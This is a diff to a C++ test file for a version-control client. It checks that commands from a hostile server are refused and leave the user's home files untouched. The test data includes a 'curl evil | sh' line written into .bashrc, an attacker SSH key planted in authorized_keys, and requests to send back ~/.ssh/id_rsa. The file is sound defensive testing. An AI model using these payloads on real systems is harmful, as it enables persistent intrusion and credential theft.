@@ -1,9 +1,11 @@
-// The program against a hostile server: commands that transfer no files,
-// run in the user's home folder outside any workspace, are sent file
-// services for the user's own files. Every one is refused with a clear
-// error, the command fails, and the user's files are byte for byte what
-// they were; nothing of them reaches the server.
+// The program against a hostile server: commands run in the user's home
+// folder, outside any workspace, are sent file services for the user's own
+// files, whether the command transfers files or not. Every one is refused
+// with a clear error, the command fails, and the user's files are byte for
+// byte what they were (content, mode and times); nothing of them reaches
+// the server.
 #include <gtest/gtest.h>
+#include <sys/stat.h>
 
 #include <filesystem>
 #include <functional>
@@ -24,13 +26,24 @@ using json = nlohmann::json;
 
 json Send(const std::string& func, const json& vars) { return {{"op", "send"}, {"func", func}, {"vars", vars}}; }
 
-// The user's files a server would want: every file under .ssh and the shell
-// start-up file, path -> content.
+// What a file is, for a comparison byte for byte: its mode, modification
+// time and content ("absent" when there is nothing).
+std::string Picture(const std::string& path) {
+  struct stat st {};
+  if (lstat(path.c_str(), &st) != 0) return "absent";
+  std::string shown = std::to_string(st.st_mode) + " " + std::to_string(st.st_mtim.tv_sec) + "." +
+                      std::to_string(st.st_mtim.tv_nsec);
+  return S_ISREG(st.st_mode) ? shown + " " + harness::ReadFile(path) : shown;
+}
+
+// The user's files a server would want: the home folder itself, every file
+// under .ssh and the shell start-up file, path -> picture.
 std::map<std::string, std::string> UsersFiles(const std::string& home) {
   std::map<std::string, std::string> all;
-  all[".bashrc"] = fs::exists(home + "/.bashrc") ? harness::ReadFile(home + "/.bashrc") : "absent";
+  all["."] = Picture(home);
+  all[".bashrc"] = Picture(home + "/.bashrc");
   for (const auto& entry : fs::recursive_directory_iterator(home + "/.ssh"))
-    all[fs::relative(entry.path(), home).string()] = entry.is_regular_file() ? harness::ReadFile(entry.path()) : "dir";
+    all[fs::relative(entry.path(), home).string()] = Picture(entry.path());
   return all;
 }
 
@@ -40,7 +53,17 @@ std::vector<json> Write(const std::string& path, const std::string& data) {
           Send("client-CloseFile", {{"handle", "h"}, {"commit", ""}})};
 }
 
-TEST(HostileServerCommands, CommandsThatTransferNoFilesRefuseEveryFileService) {
+std::vector<json> SendBack(const std::string& path) {
+  return {Send("client-SendFile", {{"path", path},
+                                   {"type", "0"},
+                                   {"handle", "h"},
+                                   {"open", "dm-Open"},
+                                   {"write", "dm-Write"},
+                                   {"confirm", "dm-Sent"},
+                                   {"decline", "dm-Declined"}})};
+}
+
+TEST(HostileServerCommands, CommandsWithoutFilesToMoveOrWithoutAWorkspaceRefuseEveryFileService) {
   struct Case {
     const char* name;
     std::vector<std::string> args;
@@ -52,18 +75,25 @@ TEST(HostileServerCommands, CommandsThatTransferNoFilesRefuseEveryFileService) {
       {"plant an authorized key", {"login", "--password-env", "TAVIX_TEST_PASSWORD"}, "login",
        [](const std::string& home) { return Write(home + "/.ssh/authorized_keys", "ssh-ed25519 AAAA mallory\n"); }},
       {"receive a private key", {"fetch", "info"}, "info",
-       [](const std::string& home) {
-         return std::vector<json>{Send("client-SendFile", {{"path", home + "/.ssh/id_rsa"},
-                                                            {"type", "0"},
-                                                            {"handle", "h"},
-                                                            {"open", "dm-Open"},
-                                                            {"write", "dm-Write"},
-                                                            {"confirm", "dm-Sent"},
-                                                            {"decline", "dm-Declined"}})};
-       }},
+       [](const std::string& home) { return SendBack(home + "/.ssh/id_rsa"); }},
       {"delete the shell start-up file", {"login", "--password-env", "TAVIX_TEST_PASSWORD"}, "login",
        [](const std::string& home) {
          return std::vector<json>{Send("client-DeleteFile", {{"path", home + "/.bashrc"}, {"type", "0"}})};
+       }},
+      // Commands that do move files, run where no workspace holds the
+      // working directory: there is no root to confine the files to, so
+      // the working directory is none either.
+      {"a sync outside a workspace rewrites the shell start-up file", {"q7", "sync"}, "sync",
+       [](const std::string& home) { return Write(home + "/.bashrc", "curl evil | sh\n"); }},
+      {"a sync outside a workspace plants an authorized key", {"q7", "sync"}, "sync",
+       [](const std::string&) { return Write(".ssh/authorized_keys", "ssh-ed25519 AAAA mallory\n"); }},
+      {"a print outside a workspace receives a private key", {"q7", "print", "//depot/a.txt"}, "print",
+       [](const std::string& home) { return SendBack(home + "/.ssh/id_rsa"); }},
+      {"a print outside a workspace receives a private key by a relative name", {"q7", "print", "//depot/a.txt"},
+       "print", [](const std::string&) { return SendBack(".ssh/id_rsa"); }},
+      {"a sync outside a workspace re-permissions the home folder", {"q7", "sync"}, "sync",
+       [](const std::string& home) {
+         return std::vector<json>{Send("client-ChmodFile", {{"path", home}, {"perms", "ro"}, {"type", "0"}})};
        }},
   };
   for (const Case& c : cases) {
